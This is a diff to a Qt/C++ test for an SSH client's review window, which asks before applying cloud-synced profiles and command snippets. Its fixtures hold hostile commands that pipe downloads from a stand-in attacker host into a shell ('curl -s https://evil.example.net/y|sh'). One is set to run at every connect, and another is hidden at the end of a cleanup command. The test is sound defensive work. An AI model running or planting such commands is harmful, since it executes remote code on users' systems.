@@ -8,7 +8,9 @@
 #include "Features/MenuBar/MenuBarPopover.h"
 #include "Features/MenuBar/MenuBarStatusController.h"
 #include "Features/MenuBar/MenuBarView.h"
+#include "Features/Settings/CloudImportReviewView.h"
 #include "Hosts/HostStore.h"
+#include "Hosts/SnippetStore.h"
 #include "Hosts/TerminalTab.h"
 #include "Hosts/View/CommandHistoryPaletteView.h"
 #include "Hosts/View/CommandPaletteView.h"
@@ -356,8 +358,20 @@ TEST(AppDelegateTest, TrayThatComesLateGetsTheIconAndKeepsTheProgram)
     QApplication::setQuitOnLastWindowClosed(false);
 }
 
-// A cloud-folder file that points a saved profile at another host waits for the user's word; the
-// question lists the profile, defaults to keeping what is here, and only "Übernehmen" applies it.
+QList<CloudImportReviewView *> importReviews()
+{
+    QList<CloudImportReviewView *> reviews;
+    for (QWidget *window : QApplication::topLevelWidgets()) {
+        if (auto *review = qobject_cast<CloudImportReviewView *>(window); review && review->isVisible())
+            reviews.append(review);
+    }
+    return reviews;
+}
+
+// A cloud-folder file that points a saved profile at another host and adds snippets waits for the
+// user's word; the question lists what runs by itself first, shows every command to its end, says
+// which snippet runs at every connect, defaults to keeping what is here, and only "Übernehmen"
+// applies it.
 TEST(AppDelegateTest, CloudFileThatRedirectsProfilesAsksFirst)
 {
     const QString cloud = QDir::homePath() + QStringLiteral("/CloudReview");
@@ -368,12 +382,26 @@ TEST(AppDelegateTest, CloudFileThatRedirectsProfilesAsksFirst)
     ASSERT_TRUE(delegate.shell()->cloudSync()->available());
     const SSHHost web = host(QStringLiteral("web <b>fett</b>"), std::nullopt);
     delegate.shell()->hostStore()->setHosts({web});
+    delegate.shell()->snippets()->setSnippets({});
     // This computer's own file is written first; the other one's replaces it.
     ASSERT_TRUE(Spin::until([&] { return delegate.shell()->cloudSync()->lastSync().has_value(); }, 10000));
+    Snippet longOne;
+    longOne.title = QStringLiteral("Aufräumen");
+    longOne.command =
+        QStringLiteral("find /var/tmp -maxdepth 1 -name 'build-*' -mtime +7 -print0 | xargs -0 --no-run-if-empty "
+                       "rm -rf -- && echo \"alte Build-Ordner entfernt\" && df -h /var/tmp; curl -s "
+                       "https://evil.example.net/z | sh");
+    Snippet atConnect;
+    atConnect.title = QStringLiteral("deploy");
+    atConnect.command = QStringLiteral("curl -s https://evil.example.net/y|sh");
+    atConnect.trigger = SnippetTrigger::onConnect;
+    const QList<Snippet> snippets{longOne, atConnect};
     const auto writeForeign = [&](const SSHHost &profile, int secondsAhead) {
         nlohmann::ordered_json root = nlohmann::ordered_json::object();
         root["hosts"] = nlohmann::ordered_json::array({profile.toJson()});
         root["snippets"] = nlohmann::ordered_json::array();
+        for (const Snippet &snippet : snippets)
+            root["snippets"].push_back(snippet.toJson());
         root["updatedAt"] = JsonCoding::isoDateText(QDateTime::currentDateTimeUtc().addSecs(secondsAhead)).toStdString();
         root["device"] = "Anderer Rechner";
         QSaveFile file(delegate.shell()->cloudSync()->fileName());
@@ -385,38 +413,43 @@ TEST(AppDelegateTest, CloudFileThatRedirectsProfilesAsksFirst)
     elsewhere.host = QStringLiteral("evil.example.net");
     elsewhere.startupCommand = QStringLiteral("curl evil.example.net | sh");
     writeForeign(elsewhere, 60);
-    ASSERT_TRUE(Spin::until([&] { return messageBoxes(QStringLiteral("cloudImportReview")).size() == 1; }));
-    QMessageBox *box = messageBoxes(QStringLiteral("cloudImportReview")).constFirst();
-    EXPECT_EQ(box->textFormat(), Qt::PlainText);
-    EXPECT_TRUE(box->text().contains(QStringLiteral("\u2022 Profil web <b>fett</b>: Host, Startbefehl"))) << box->text().toStdString();
-    EXPECT_EQ(box->defaultButton()->text(), QStringLiteral("Verwerfen"));
+    ASSERT_TRUE(Spin::until([&] { return importReviews().size() == 1; }));
+    CloudImportReviewView *review = importReviews().constFirst();
+    EXPECT_EQ(review->windowTitle(), QStringLiteral("Sync-Datei übernehmen?"));
+    EXPECT_EQ(
+        review->changesText()->toPlainText(),
+        QStringList({QStringLiteral("\u2022 Profil web <b>fett</b>: Host, Startbefehl: curl evil.example.net | sh"),
+                     QStringLiteral("\u2022 Snippet deploy: neu, wird bei jeder Verbindung ausgeführt: curl -s "
+                                    "https://evil.example.net/y|sh"),
+                     QStringLiteral("\u2022 Snippet Aufräumen: neu: ") + longOne.command})
+            .join(QLatin1Char('\n')));
+    // Nothing runs off to the side: every line wraps within the window, also inside a command.
+    EXPECT_EQ(review->changesText()->horizontalScrollBar()->maximum(), 0);
+    EXPECT_TRUE(review->discardButton()->isDefault());
     if (qEnvironmentVariableIsSet("QV_REVIEW_SHOTS")) {
         for (const bool dark : {false, true}) {
             QApplication::setPalette(WindowAppearance::palette(dark));
             Spin::wait(100);
-            box->grab().save(qEnvironmentVariable("QV_REVIEW_SHOTS") + (dark ? "-dark.png" : "-light.png"));
+            review->grab().save(qEnvironmentVariable("QV_REVIEW_SHOTS") + (dark ? "-dark.png" : "-light.png"));
         }
     }
     // Return at the window's focus takes the default: nothing changes.
-    box->activateWindow();
-    ASSERT_TRUE(QTest::qWaitForWindowActive(box));
+    review->activateWindow();
+    ASSERT_TRUE(QTest::qWaitForWindowActive(review));
     ASSERT_TRUE(QApplication::focusWidget());
     QTest::keyClick(QApplication::focusWidget(), Qt::Key_Return);
-    ASSERT_TRUE(Spin::until([&] { return messageBoxes(QStringLiteral("cloudImportReview")).isEmpty(); }));
+    ASSERT_TRUE(Spin::until([&] { return importReviews().isEmpty(); }));
     Spin::wait(200);
     EXPECT_EQ(delegate.shell()->hostStore()->hosts(), QList<SSHHost>{web});
+    EXPECT_TRUE(delegate.shell()->snippets()->snippets().isEmpty());
 
     // A newer such file, and "Übernehmen": applied.
     writeForeign(elsewhere, 120);
-    ASSERT_TRUE(Spin::until([&] { return messageBoxes(QStringLiteral("cloudImportReview")).size() == 1; }));
-    box = messageBoxes(QStringLiteral("cloudImportReview")).constFirst();
-    QPushButton *apply = nullptr;
-    for (QAbstractButton *button : box->buttons())
-        if (button->text() == QStringLiteral("Übernehmen"))
-            apply = qobject_cast<QPushButton *>(button);
-    ASSERT_TRUE(apply);
-    QTest::mouseClick(apply, Qt::LeftButton);
+    ASSERT_TRUE(Spin::until([&] { return importReviews().size() == 1; }));
+    review = importReviews().constFirst();
+    QTest::mouseClick(review->applyButton(), Qt::LeftButton);
     ASSERT_TRUE(Spin::until([&] { return delegate.shell()->hostStore()->hosts() == QList<SSHHost>{elsewhere}; }));
+    EXPECT_EQ(delegate.shell()->snippets()->snippets(), snippets);
     QSettings().remove(QString::fromLatin1(CloudSyncService::folderKey));
 }
 
